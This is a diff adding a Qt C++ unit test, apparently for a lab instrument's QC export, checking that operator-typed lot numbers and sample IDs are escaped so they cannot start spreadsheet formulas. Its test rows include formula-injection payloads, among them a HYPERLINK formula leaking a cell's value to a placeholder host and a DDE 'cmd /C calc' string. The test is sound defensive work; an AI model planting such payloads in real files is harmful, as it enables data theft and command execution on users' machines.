@@ -89,6 +89,8 @@ private slots:
     void csvTargetsAndFields_data();
     void csvTargetsAndFields();
     void csvNothingToExport();
+    void csvOperatorTextsStartNoFormula_data();
+    void csvOperatorTextsStartNoFormula();
     void limitOfZeroIsALimit();
 
 private:
@@ -1108,6 +1110,57 @@ void TestQcData::csvNothingToExport()
     QVERIFY(!QDir(m_db->programPath() + "/export").exists());
     QCOMPARE(csvField(QStringLiteral("plain")), QStringLiteral("plain"));
     QCOMPARE(csvField(QStringLiteral("two\nlines")), QStringLiteral("\"two\nlines\""));
+}
+
+void TestQcData::csvOperatorTextsStartNoFormula_data()
+{
+    QTest::addColumn<QString>("typed");
+    QTest::addColumn<QByteArray>("written");
+    QTest::newRow("=") << "=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"
+                       << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Click\"\")\"");
+    QTest::newRow("@") << "@SUM(1+1)*cmd|' /C calc'!A0" << QByteArray("'@SUM(1+1)*cmd|' /C calc'!A0");
+    QTest::newRow("+") << "+1+2" << QByteArray("'+1+2");
+    QTest::newRow("-") << "-2+3" << QByteArray("'-2+3");
+    QTest::newRow("tab") << "\t=1" << QByteArray("'\t=1");
+    QTest::newRow("CR") << "\r=1" << QByteArray("\"'\r=1\"");
+    QTest::newRow("formula sign inside") << "L1=2" << QByteArray("L1=2");
+    QTest::newRow("empty") << "" << QByteArray();
+}
+
+// A lot number or sample ID typed by an operator or sent by a peer never
+// starts a formula; the program's own numbers stay as they are.
+void TestQcData::csvOperatorTextsStartNoFormula()
+{
+    QFETCH(QString, typed);
+    QFETCH(QByteArray, written);
+    QVector<int> hidden;
+    for (int p = 1; p < PARA_COUNT; ++p)
+        hidden << p;
+    setShown(hidden);
+    QcLjInfo file = controlledLjFile(3);
+    file.LotNo = typed;
+    file.SampleId = typed;
+    QVector<ResultItemInfo> rows(STORED_RESULT_COUNT);
+    for (int p = 0; p < rows.size(); ++p)
+        rows[p].ParaIndex = p;
+    rows[0].Range = QStringLiteral("-1.00-3.00");
+    rows[0].Result = QStringLiteral("-0.50");
+    QcLjResultInfo run;
+    run.OperateDate = daysAgo(0);
+    QVERIFY(exportLjQcCsv(file, {run}, {rows}));
+
+    QFile csv(exportedFile());
+    QVERIFY(csv.open(QIODevice::ReadOnly));
+    const QByteArray bytes = csv.readAll();
+    // The file line runs from the end of the header line to its CR CR LF.
+    const int start = bytes.indexOf('\r') + 1;
+    const int end = bytes.indexOf("\r\r\n");
+    const QByteArray expiry = m_db->settings()->dateText(file.ExpDate).toLatin1();
+    QCOMPARE(bytes.mid(start, end - start), "3," + written + ",Mid," + expiry + ",Whole Blood," + written);
+    const QList<QByteArray> lines = bytes.mid(end + 3).split('\r');
+    QCOMPARE(lines.at(1), QByteArray("Target,/,/,1.00"));
+    QCOMPARE(lines.at(2), QByteArray("Limit,/,/,2.00"));
+    QVERIFY(lines.at(3).endsWith(",-0.50"));
 }
 
 void TestQcData::limitOfZeroIsALimit()
